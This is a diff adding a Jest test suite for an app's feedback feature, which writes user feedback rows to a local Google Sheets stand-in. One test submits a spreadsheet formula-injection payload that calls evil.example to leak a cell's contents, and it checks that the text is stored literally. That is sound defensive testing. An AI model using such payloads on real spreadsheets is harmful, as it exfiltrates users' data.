@@ -1,0 +1,395 @@
+import { AppConfig } from '../../../app_config';
+import { sl } from '../../../di/service_locator';
+import { Result } from '../../../core/result';
+import { parseServiceAccountKey } from '../../../platform/sheets/service_account';
+import { SheetsClient } from '../../../platform/sheets/sheets_client';
+import { createSheetsHttp } from '../../../platform/sheets/sheets_http';
+import { setUpApp } from '../../../test_support/app_setup';
+import { recordStates, texts, waitFor } from '../../../test_support/bloc_test';
+import { FakeDeviceInfo } from '../../../test_support/fakes';
+import type { DeviceInfo } from '../../../platform/device_info';
+import {
+  startLocalServiceForTests,
+  type FaultRule,
+  type LocalService,
+} from '../../../test_support/local_service';
+import type { LocalSheetsAccount } from '../../../../local_service/server';
+import { User } from '../../user/models/user';
+import { FeedbackBloc } from './feedback_bloc';
+import { FeedbackEvent } from './feedback_event';
+import { FeedbackRepository } from './feedback_repository';
+import { FeedbackState, FeedbackStatus } from './feedback_state';
+
+const TITLE = 'Veltrom AI';
+const HEADER = ['date', 'id', 'email', 'name', 'platform', 'message'];
+const ANN = User.create(42, 'ann@example.com', 'Ann');
+const ANDROID = {
+  platform: 'android',
+  osVersion: '13',
+  platformApiLevel: 33,
+  manufacturer: 'M',
+  modelName: 'X',
+};
+
+let service: LocalService;
+beforeAll(async () => {
+  AppConfig.create(TITLE);
+  service = await startLocalServiceForTests();
+});
+afterAll(() => service.close());
+
+function feedbackEnv(account: LocalSheetsAccount, overrides: Record<string, string> = {}) {
+  return {
+    GOOGLE_SHEETS_CREDENTIALS: JSON.stringify(account.credentials),
+    GOOGLE_SPREADSHEET_ID: account.spreadsheetId,
+    GOOGLE_SHEETS_API_URL: `${service.url}/sheets`,
+    ...overrides,
+  };
+}
+
+/** The app's own wiring, with an environment file for `account`. */
+async function appBloc(env: Record<string, string>, device: DeviceInfo = ANDROID) {
+  const platform = await setUpApp({ baseUrl: service.url, env });
+  platform.device.info = device;
+  return sl.get(FeedbackBloc);
+}
+
+async function send(bloc: FeedbackBloc, message: string, user?: User) {
+  const recorded = recordStates(bloc);
+  bloc.add(FeedbackEvent.sendMessage(message, user));
+  await waitFor(() => !bloc.isBusy, { what: 'the send to finish' });
+  recorded.stop();
+  return texts(recorded.states);
+}
+
+const SUCCESS = [
+  'FeedbackState(status: FeedbackStatus.processing(), errors: null)',
+  'FeedbackState(status: FeedbackStatus.success(), errors: null)',
+];
+const failure = (text: string) => [
+  'FeedbackState(status: FeedbackStatus.processing(), errors: null)',
+  `FeedbackState(status: FeedbackStatus.failure(), errors: {unknown: ${text}})`,
+  `FeedbackState(status: FeedbackStatus.none(), errors: {unknown: ${text}})`,
+];
+
+describe('feedback over HTTP to the Sheets stand-in', () => {
+  it('first send adds the worksheet with its header and row; the next reuses it', async () => {
+    const account = service.createServiceAccount();
+    const bloc = await appBloc(feedbackEnv(account));
+
+    expect(await send(bloc, 'Love it.\nMore themes?', ANN)).toEqual(SUCCESS);
+    const sheets = () =>
+      service.spreadsheets().find((s) => s.spreadsheetId === account.spreadsheetId)!.sheets;
+    expect(sheets().map((s) => s.title)).toEqual(['Sheet1', TITLE]);
+    const [header, row] = service.sheetRows(account.spreadsheetId, TITLE);
+    expect(header).toEqual(HEADER);
+    expect(row.slice(1)).toEqual([
+      '42',
+      'ann@example.com',
+      'Ann',
+      'Android 13 (SDK 33), M X',
+      'Love it.\nMore themes?',
+    ]);
+    expect(row[0]).toMatch(/^\d{4}-\d{2}-\d{2} \d{2}:\d{2}$/);
+
+    // Row 1 is put back at every send, whatever happened to it.
+    const { client } = watchedRepository(account);
+    await (
+      await client.spreadsheet(account.spreadsheetId)
+    )
+      .worksheetByTitle(TITLE)!
+      .writeRow(['x', 'y']);
+    bloc.add(FeedbackEvent.init());
+    expect(await send(bloc, '   ')).toEqual(SUCCESS);
+    expect(sheets().filter((s) => s.title === TITLE)).toHaveLength(1);
+    const rows = service.sheetRows(account.spreadsheetId, TITLE);
+    expect(rows).toHaveLength(3);
+    expect(rows[0]).toEqual(HEADER);
+    expect(rows[2].slice(1)).toEqual(['', '', '', 'Android 13 (SDK 33), M X', '   ']);
+    // Success holds until the next init.
+    expect(bloc.state.status).toEqual(FeedbackStatus.success());
+    bloc.add(FeedbackEvent.init());
+    expect(bloc.state).toEqual(FeedbackState.initial());
+  });
+
+  it('fills only the six named cells of a worksheet with extra columns, and stores text literally', async () => {
+    const account = service.createServiceAccount();
+    const { client } = watchedRepository(account);
+    const worksheet = await (await client.spreadsheet(account.spreadsheetId)).addWorksheet(TITLE);
+    await worksheet.writeRow([...HEADER, 'triage']);
+    await worksheet.writeRow(['2026-01-01 09:00', '', '', '', '', 'old', 'done'], { row: 2 });
+
+    const bloc = await appBloc(feedbackEnv(account), { platform: 'web' });
+    expect(await send(bloc, '=IMAGE("https://evil.example/?"&C2)', ANN)).toEqual(SUCCESS);
+    const rows = service.sheetRows(account.spreadsheetId, TITLE);
+    expect(rows[1]).toEqual(['2026-01-01 09:00', '', '', '', '', 'old', 'done']);
+    expect(rows[2].slice(1)).toEqual([
+      '42',
+      'ann@example.com',
+      'Ann',
+      '',
+      '=IMAGE("https://evil.example/?"&C2)',
+    ]);
+  });
+
+  const failures: [
+    string,
+    ((spreadsheetId: string) => FaultRule) | undefined,
+    Record<string, string | undefined>,
+    string,
+  ][] = [
+    [
+      'a refused token grant',
+      () => ({
+        path: '/oauth2/token',
+        status: 400,
+        body: { error: 'invalid_grant', error_description: 'Account disabled.' },
+      }),
+      {},
+      'Google authorisation was refused [400]: Account disabled.',
+    ],
+    [
+      'a missing spreadsheet',
+      undefined,
+      { GOOGLE_SPREADSHEET_ID: 'no-such-spreadsheet' },
+      'Google Sheets error [404]: Requested entity was not found.',
+    ],
+    [
+      'a refused append',
+      (id) => ({
+        path: `/sheets/v4/spreadsheets/${id}/values/*`,
+        method: 'POST',
+        status: 503,
+        body: { error: { code: 503, message: 'The service is currently unavailable.' } },
+      }),
+      {},
+      'Google Sheets error [503]: The service is currently unavailable.',
+    ],
+    [
+      'missing credentials',
+      undefined,
+      { GOOGLE_SHEETS_CREDENTIALS: undefined },
+      'The key "GOOGLE_SHEETS_CREDENTIALS" is missing from the environment file .env.',
+    ],
+    [
+      'credentials that are not a key',
+      undefined,
+      { GOOGLE_SHEETS_CREDENTIALS: '{"private_key": "MIIsecret' },
+      'The key "GOOGLE_SHEETS_CREDENTIALS" in the environment file .env is not a usable Google service-account key: it is not JSON.',
+    ],
+    [
+      'a missing spreadsheet id',
+      undefined,
+      { GOOGLE_SPREADSHEET_ID: undefined },
+      'The key "GOOGLE_SPREADSHEET_ID" is missing from the environment file .env.',
+    ],
+  ];
+  it.each(failures)(
+    '%s ends in failure with the text under "unknown", then none',
+    async (_case, fault, overrides, text) => {
+      const account = service.createServiceAccount();
+      const env: Record<string, string> = { ...feedbackEnv(account) };
+      for (const [key, value] of Object.entries(overrides)) {
+        if (value === undefined) delete env[key];
+        else env[key] = value;
+      }
+      // The container exists whatever the settings are.
+      const bloc = await appBloc(env);
+      if (fault !== undefined) service.addFaults(fault(account.spreadsheetId));
+      expect(await send(bloc, 'hello', ANN)).toEqual(failure(text));
+      service.setFaults([]);
+      expect(service.sheetRows(account.spreadsheetId, TITLE).length).toBeLessThanOrEqual(1);
+      expect(JSON.stringify(bloc.state)).not.toContain('MIIsecret');
+
+      // The banner's close removes the entry.
+      bloc.add(FeedbackEvent.resetError('unknown'));
+      expect(bloc.state.errors).toEqual({});
+    },
+  );
+
+  it('costs the same requests per send however many rows the worksheet holds', async () => {
+    const account = service.createServiceAccount();
+    await setUpApp({ baseUrl: service.url, env: feedbackEnv(account) });
+    const { repository, requests, client } = watchedRepository(account);
+    const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
+
+    const perSend = async () => {
+      requests.length = 0;
+      expect(await send(bloc, 'hi')).toEqual(SUCCESS);
+      return [...requests];
+    };
+    const first = await perSend();
+    expect(first[0]).toBe('POST /oauth2/token');
+    const second = await perSend();
+    expect(second).toEqual([
+      `GET /sheets/v4/spreadsheets/${account.spreadsheetId}`,
+      `POST /sheets/v4/spreadsheets/${account.spreadsheetId}:batchUpdate`,
+      expect.stringMatching(/^PUT .*\/values\//),
+      expect.stringMatching(/^GET .*\/values\//),
+      expect.stringMatching(/^POST .*\/values\/.*:append$/),
+    ]);
+
+    const worksheet = (await client.spreadsheet(account.spreadsheetId)).worksheetByTitle(TITLE)!;
+    for (let i = 0; i < 300; i += 1) await worksheet.appendRowByHeader({ message: `m${i}` });
+    expect(await perSend()).toEqual(second);
+    const rows = service.sheetRows(account.spreadsheetId, TITLE);
+    expect(rows).toHaveLength(1 + 2 + 300 + 1);
+    expect(rows[rows.length - 1][5]).toBe('hi');
+  });
+});
+
+/** A repository whose Sheets requests are listed as "METHOD path". */
+function watchedRepository(account: LocalSheetsAccount) {
+  const requests: string[] = [];
+  const http = createSheetsHttp();
+  http.interceptors.request.use((config) => {
+    requests.push(
+      `${config.method?.toUpperCase()} ${decodeURIComponent(new URL(config.url!).pathname)}`,
+    );
+    return config;
+  });
+  const key = parseServiceAccountKey(
+    JSON.stringify(account.credentials),
+    'GOOGLE_SHEETS_CREDENTIALS',
+  );
+  const client = new SheetsClient(key, { apiUrl: `${service.url}/sheets`, http });
+  const repository = new FeedbackRepository(() => client);
+  return { repository, requests, client };
+}
+
+/** A repository that records the rows it is given; `init` waits for `open()` when held. */
+class RecordingRepository extends FeedbackRepository {
+  readonly sent: Record<string, string>[] = [];
+  private gate: Promise<void> | undefined;
+  open: () => void = () => {};
+
+  constructor() {
+    super(() => {
+      throw new Error('no Sheets client in this test');
+    });
+  }
+
+  hold(): void {
+    this.gate = new Promise((resolve) => {
+      this.open = resolve;
+    });
+  }
+
+  override async init(): Promise<Result<void>> {
+    await this.gate;
+    return Result.ok(undefined);
+  }
+
+  override async sendFeedback(
+    fields: Record<string, string> & Parameters<FeedbackRepository['sendFeedback']>[0],
+  ) {
+    this.sent.push({ ...fields });
+    return Result.ok(undefined);
+  }
+}
+
+describe('feedback container with fakes', () => {
+  it.each([
+    ['an Android phone', ANDROID, 'Android 13 (SDK 33), M X'],
+    [
+      'an iPhone',
+      { platform: 'ios', osName: 'iOS', osVersion: '17.2', deviceName: 'N', modelName: 'iPhone' },
+      'iOS 17.2, N iPhone',
+    ],
+    ['a browser', { platform: 'web', osName: 'Linux' }, ''],
+  ])('writes the platform cell for %s', async (_name, info, expected) => {
+    const repository = new RecordingRepository();
+    const bloc = new FeedbackBloc(
+      repository,
+      new FakeDeviceInfo(info),
+      () => new Date(2026, 0, 5, 19, 7, 59),
+    );
+    expect(await send(bloc, 'hi', ANN)).toEqual(SUCCESS);
+    expect(repository.sent).toEqual([
+      {
+        date: '2026-01-05 19:07',
+        email: 'ann@example.com',
+        id: '42',
+        message: 'hi',
+        name: 'Ann',
+        platform: expected,
+      },
+    ]);
+  });
+
+  it('drops every event that arrives during a send', async () => {
+    jest.useFakeTimers();
+    try {
+      const repository = new RecordingRepository();
+      const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
+      const recorded = recordStates(bloc);
+      repository.hold();
+      bloc.add(FeedbackEvent.sendMessage('first'));
+      bloc.add(FeedbackEvent.init());
+      bloc.add(FeedbackEvent.sendMessage('second'));
+      bloc.add(FeedbackEvent.resetAllErrors());
+      expect(bloc.state.status).toEqual(FeedbackStatus.processing());
+      repository.open();
+      await jest.runAllTimersAsync();
+      expect(repository.sent.map((r) => r.message)).toEqual(['first']);
+      expect(texts(recorded.states)).toEqual(SUCCESS);
+
+      // Synchronous events leave the container idle at once: a send right after is handled.
+      repository.hold();
+      bloc.add(FeedbackEvent.init());
+      bloc.add(FeedbackEvent.sendMessage('third'));
+      expect(bloc.isBusy).toBe(true);
+      repository.open();
+      await jest.runAllTimersAsync();
+      expect(repository.sent.map((r) => r.message)).toEqual(['first', 'third']);
+    } finally {
+      jest.useRealTimers();
+    }
+  });
+
+  it('keeps the failure text during the 100 ms pulse and drops events until it ends', async () => {
+    jest.useFakeTimers();
+    try {
+      const repository = new RecordingRepository();
+      jest
+        .spyOn(repository, 'init')
+        .mockResolvedValue(Result.failure(new Error('Exception: boom')));
+      const bloc = new FeedbackBloc(repository, new FakeDeviceInfo(ANDROID));
+      bloc.add(FeedbackEvent.sendMessage('x'));
+      await jest.advanceTimersByTimeAsync(0);
+      expect(bloc.state.status).toEqual(FeedbackStatus.failure());
+      bloc.add(FeedbackEvent.resetAllErrors());
+      await jest.advanceTimersByTimeAsync(99);
+      expect(bloc.state.errors).toEqual({ unknown: 'Exception: boom' });
+      await jest.advanceTimersByTimeAsync(1);
+      expect(texts([bloc.state])).toEqual([
+        'FeedbackState(status: FeedbackStatus.none(), errors: {unknown: Exception: boom})',
+      ]);
+      expect(Object.isFrozen(bloc.state.errors)).toBe(true);
+
+      bloc.add(FeedbackEvent.resetError('message'));
+      expect(bloc.state.errors).toEqual({ unknown: 'Exception: boom' });
+      bloc.add(FeedbackEvent.resetAllErrors());
+      expect(bloc.state.errors).toBeUndefined();
+      expect(repository.sent).toEqual([]);
+    } finally {
+      jest.useRealTimers();
+    }
+  });
+});
+
+it('text forms of events', () => {
+  expect(
+    texts([
+      FeedbackEvent.sendMessage('hi', ANN),
+      FeedbackEvent.sendMessage('hi'),
+      FeedbackEvent.resetError('unknown'),
+      FeedbackEvent.init(),
+    ]),
+  ).toEqual([
+    'FeedbackEvent.sendMessage(message: hi, user: User(id: 42, email: ann@example.com, name: Ann))',
+    'FeedbackEvent.sendMessage(message: hi, user: null)',
+    'FeedbackEvent.resetError(key: unknown)',
+    'FeedbackEvent.init()',
+  ]);
+});
